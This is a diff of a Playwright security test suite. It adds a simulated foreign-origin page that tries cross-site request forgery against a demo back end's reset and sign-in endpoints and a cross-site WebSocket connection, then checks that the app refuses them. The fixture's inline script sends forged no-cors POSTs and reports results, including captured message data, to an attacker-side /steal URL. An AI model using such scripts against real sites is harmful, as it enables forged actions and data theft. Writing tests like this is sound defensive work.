@@ -1,7 +1,7 @@
 import { createServer, type Server } from 'node:http'
 import type { AddressInfo } from 'node:net'
 import { expect, test, type Page } from '@playwright/test'
-import { expectToast, readPref, resetBackend, setFault, signedInAs, openMenuAs } from './helpers'
+import { backend, businessBase, expectToast, openMenuAs, readPref, resetBackend, setFault, signedInAs, testSignIn } from './helpers'
 
 // An attacker's site on another port: it frames whatever it can and reports what it gets.
 let foreign: Server
@@ -33,6 +33,19 @@ test.beforeAll(async () => {
   setTimeout(function () { attack(document.getElementById('f').contentWindow) }, 500)
   window.addEventListener('message', function (e) { fetch('/steal?m=' + encodeURIComponent(String(e.data))) })
 </script></body>`)
+      return
+    }
+    if ((req.url ?? '').startsWith('/wipe.html')) {
+      // A simple request needs no preflight: the browser sends it and only hides the answer.
+      const room = backend.replace(/^http:(.*):(\d+)$/, (_m, host: string, port: string) => `ws:${host}:${Number(port) + 2}`)
+      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
+      res.end(`<!doctype html><p>外站</p><script>
+  fetch('${backend}/__test/reset', { method: 'POST', mode: 'no-cors' }).finally(function () { fetch('/steal?reset=sent') })
+  fetch('${backend}/__test/signInAs', { method: 'POST', mode: 'no-cors', body: '{"userId":"u0004"}' })
+  var ws = new WebSocket('${room}/instantmsg_quarlen/liveRoom')
+  ws.onopen = function () { fetch('/steal?room=open') }
+  ws.onerror = function () { fetch('/steal?room=refused') }
+</script>`)
       return
     }
     res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' })
@@ -131,6 +144,14 @@ test('article links and image maps leave the frame for the browser (http and htt
     expect(decodeURIComponent(u)).not.toContain('idCard')
   }
   await expect(page.locator('.photo-gallery')).toHaveCount(0)
+})
+
+test('a page of another site neither wipes the demo back end nor opens its room socket', async ({ page }) => {
+  const { token } = await testSignIn('u0001')
+  await page.goto(`${foreignOrigin}/wipe.html`)
+  await expect.poll(() => stolen().sort()).toEqual(['/steal?reset=sent', '/steal?room=refused'])
+  const info = await (await fetch(businessBase + 'user/getUserInfo', { headers: { token } })).json()
+  expect(info).toMatchObject({ code: 1, data: [{ id: 'u0001' }] })
 })
 
 test('the article document framed by a foreign page is refused by the app server', async ({ page, baseURL }) => {
